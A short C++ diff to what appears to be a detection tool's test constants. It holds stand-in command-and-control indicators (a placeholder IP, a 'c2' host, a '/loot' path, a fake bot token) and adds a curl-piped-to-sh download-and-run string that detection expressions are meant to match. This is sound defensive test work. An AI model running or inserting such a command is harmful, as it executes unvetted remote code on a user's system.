@@ -34,6 +34,8 @@ inline constexpr std::string_view kIP = "203.0.113.77";
 inline constexpr std::string_view kHost = "zq-c2.example.test";
 inline constexpr std::string_view kURLPath = "/zq/loot";
 inline constexpr std::string_view kTelegram = "bot7777777:ZQtoken";
+// A download piped into a shell (the built-in download-and-run expressions match it).
+inline constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
 
 inline std::string Sha256Hex(std::string_view text) {
   unsigned char d[EVP_MAX_MD_SIZE];
